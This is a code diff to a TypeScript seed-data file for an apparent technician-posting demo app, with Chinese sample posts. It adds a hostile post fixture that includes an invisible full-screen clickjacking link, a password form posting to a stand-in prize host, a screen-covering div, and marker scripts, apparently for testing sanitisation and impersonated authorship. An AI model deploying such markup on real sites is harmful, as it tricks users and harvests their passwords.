@@ -6,6 +6,13 @@ const LONG_POST =
   '<p>很多客户问我，<strong>肩颈酸痛</strong>到底该怎么缓解？其实日常的小习惯最重要：坐姿端正，屏幕与视线齐平，每隔一小时起身活动五分钟；' +
   '睡觉时枕头不要太高，侧睡时枕头与肩同宽；洗澡时用热水冲肩颈三到五分钟，能帮助肌肉放松。</p><p>如果已经酸痛很久，建议预约一次专业调理，再配合拉伸效果更好。</p>'
 
+/** A hostile post: an invisible full-screen link, a form asking for a password, a fixed cover, a script. */
+export const HOSTILE_POST =
+  '<p>限时福利，先到先得<a href="https://prize.example.net/win" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;opacity:0">领取</a></p>' +
+  '<form action="https://prize.example.net/collect" method="post"><input name="password" type="password" placeholder="输入登录密码领奖"><button type="submit">立即领奖</button></form>' +
+  '<div style="position:fixed;inset:0;z-index:99998;background:#fff">全屏覆盖</div>' +
+  '<p>详情见<a href="https://prize.example.net/rules">活动规则</a><a href="javascript:window.__postRan=4">点我</a></p><script>window.__postRan=3</script>'
+
 export function seedDynamics(techs: Technician[]): Dynamic[] {
   const posts: [number, number, number, string, string, string, number][] = [
     // id, technician, type (0 images, 1 video), text, images, video, hours ago
@@ -22,7 +29,11 @@ export function seedDynamics(techs: Technician[]): Dynamic[] {
     [10, 2, 0, '<p>感谢老客户的推荐，<b>本月</b>新客户预约立减。</p>', '/static/demo/post/p10_1.png', '', 160],
     [11, 2, 0, '<p>明天休息一天，后天照常接单。</p>', '', '', 180],
     [12, 2, 0, '<p>第一次发动态，请多关照！</p>', '/static/demo/post/p12_1.png', '', 200],
+    // by 李雷 in the name of the technician bound to him: markup that would take over the screen
+    [13, 6, 0, HOSTILE_POST, '', '', 60],
   ]
+  // posts written by a member who is not the technician they name
+  const writers: Record<number, { member_id: number; name: string }> = { 13: { member_id: 3, name: '李雷' } }
   // made-up bases and counted views of a few posts; the rest start from the counted views alone
   const browse: Record<number, [number, number]> = { 1: [9000, 1000], 3: [800, 66], 4: [0, 7] }
   return posts.map(([dynamic_id, techId, dynamic_type, text, images, video, hoursAgo]) => {
@@ -38,9 +49,9 @@ export function seedDynamics(techs: Technician[]): Dynamic[] {
       video_cover: video ? `/static/demo/post/p${dynamic_id}_cover.png` : '',
       technician_id: t.technician_id,
       technician_name: t.nickname || t.name,
-      member_id: t.member_id,
-      member_id_name: t.nickname || t.name,
-      user_nickname: t.nickname || t.name,
+      member_id: writers[dynamic_id]?.member_id ?? t.member_id,
+      member_id_name: writers[dynamic_id]?.name ?? (t.nickname || t.name),
+      user_nickname: writers[dynamic_id]?.name ?? (t.nickname || t.name),
       headimg: t.headimg,
       work_img: t.work_img,
       category_id: '',
